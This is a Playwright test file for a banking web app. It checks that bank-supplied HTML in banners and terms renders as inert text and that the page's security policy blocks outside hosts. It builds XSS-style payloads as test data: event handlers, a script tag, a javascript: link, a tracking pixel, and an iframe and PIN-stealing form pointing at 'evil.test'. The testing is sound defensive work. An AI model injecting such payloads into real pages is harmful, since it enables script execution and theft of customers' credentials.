import { readFileSync } from "node:fs";
import type { Page } from "@playwright/test";
import { FIXTURES_DIR } from "../sandbox/server";
import { expect, expectAccessible, LOGIN_SCREEN, openApp, type SandboxControl, test } from "./fixtures";

// The bank's HTML on the screens that show it (the pre-login offers and service banners, the
// registration's terms) arrives laced with scripts, handlers, styles, frames and a tracking
// picture. The customer sees the text; nothing runs, nothing is fetched from elsewhere, and
// the page's security policy has nothing to refuse (the harness fails a test on any report).

const hostile = (text: string) =>
  [
    `<p onclick="window.__ran = 'click'" style="position:fixed;inset:0;background:red">${text}</p>`,
    `<img src="x" onerror="window.__ran = 'onerror'" alt="">`,
    `<img src="https://tracker.test/pixel.gif" alt="">`,
    `<script>window.__ran = 'script'</script>`,
    `<style>body { display: none }</style>`,
    `<iframe src="https://evil.test/frame.html"></iframe>`,
    `<svg onload="window.__ran = 'svg'"><style>*{}</style></svg>`,
    `<a href="javascript:window.__ran = 'link'">Read more</a>`,
    `<form action="https://evil.test/steal"><input name="pin"></form>`,
    `<!-- <p onclick=x> -->`,
  ].join("");

function fixture(sandbox: SandboxControl, file: string): { data: { banners: Record<string, unknown>[] } } {
  return JSON.parse(readFileSync(`${FIXTURES_DIR}/${file}`, "utf8").replaceAll("{{SANDBOX}}", sandbox.origin));
}

/** Every address the page asked for outside the app and the sandbox bank. */
function foreignRequests(page: Page, allowed: readonly string[]): string[] {
  const seen: string[] = [];
  page.on("request", (request) => {
    const url = request.url();
    if (!url.startsWith("data:") && !allowed.some((origin) => url.startsWith(origin))) seen.push(url);
  });
  return seen;
}

async function expectNothingRan(page: Page, foreign: string[]): Promise<void> {
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull();
  await expect(page.locator("iframe, form, script:not([src])")).toHaveCount(0);
  expect(foreign).toEqual([]);
}

test("the pre-login offers and service banners show hostile HTML as text and run nothing", async ({ page, appUrl, sandbox }) => {
  const offers = fixture(sandbox, "login/main-banners.json");
  offers.data.banners[0].shortDescription = hostile("Earn <b>7.5%</b> interest on new savings accounts.");
  const banners = fixture(sandbox, "login/service-banners.json");
  banners.data.banners[0].shortDescription = hostile("Our branches serve you on Saturdays.");
  await sandbox.fault([
    { path: "v2/main/banners", kind: "status", status: 200, body: offers },
    { path: "v2/service/banners", kind: "status", status: 200, body: banners },
  ]);
  const foreign = foreignRequests(page, [appUrl, sandbox.origin]);

  await openApp(page, appUrl);
  const home = page.locator(`${LOGIN_SCREEN} [data-screen-code="LOGIN_HOME"]`);
  const offer = home.locator('[data-screen-code="LOGIN_OFFERS"]');
  await expect(offer).toContainText("Earn 7.5% interest on new savings accounts.");
  await expect(offer.getByText("7.5%", { exact: true })).toHaveJSProperty("tagName", "B");
  await expect(home.locator('[data-screen-code="LOGIN_BANNERS"]')).toContainText("Our branches serve you on Saturdays.");
  // The covering paragraph stays in its place: the login form is still there to tap.
  await expect(home.locator('[data-screen-code="LOGIN_PANEL"]').getByRole("textbox", { name: "Mobile Number" })).toBeVisible();
  // The script link is left a plain text to read.
  await expect(offer.getByText("Read more").first()).not.toHaveAttribute("href");
  await expectNothingRan(page, foreign);
  await expectAccessible(page);
});

test("the registration's terms show hostile HTML as text and run nothing", async ({ page, appUrl, sandbox }) => {
  const policies = JSON.parse(readFileSync(`${FIXTURES_DIR}/shared/policies.json`, "utf8")) as {
    data: { policies: { label: string; value: string }[] };
  };
  const customerPolicy = policies.data.policies.find((policy) => policy.label === "CUSTOMER_POLICY");
  if (!customerPolicy) throw new Error("The policy fixture has no customer policy");
  customerPolicy.value = `<h3>Terms of use</h3>${hostile("Keep your PIN to yourself.")}`;
  await sandbox.fault({ path: "v2/content/policies", kind: "status", status: 200, body: policies });
  const foreign = foreignRequests(page, [appUrl, sandbox.origin]);

  await openApp(page, appUrl);
  await page.getByRole("tab", { name: "More" }).click();
  await page.locator(`${LOGIN_SCREEN} [data-screen-code="LOGIN_MORE"]`).getByRole("button", { name: "Activate Account" }).click();
  const terms = page.locator('.app-route:not([hidden]) [data-screen-code="ACTIVATION_USERNAME_TERMS_AND_CONDITONS"]');
  await expect(terms.getByRole("heading", { name: "Terms of use" })).toBeVisible();
  await expect(terms).toContainText("Keep your PIN to yourself.");
  await terms.getByText("Keep your PIN to yourself.").click();
  await expect(terms.getByRole("button", { name: "Accept" })).toBeVisible();
  await expectNothingRan(page, foreign);
});

test("the app's page lets connections, frames and pictures reach the app and the bank only", async ({ page, appUrl, sandbox }) => {
  const response = await page.request.get(appUrl);
  const policy = response.headers()["content-security-policy"] ?? "";
  const sources = (name: string) =>
    policy
      .split("; ")
      .find((directive) => directive.startsWith(`${name} `))
      ?.split(" ")
      .slice(1);
  for (const name of ["connect-src", "frame-src", "img-src"]) {
    expect(sources(name)).toContain(sandbox.origin);
    expect(sources(name)).not.toContain("https:");
  }
});
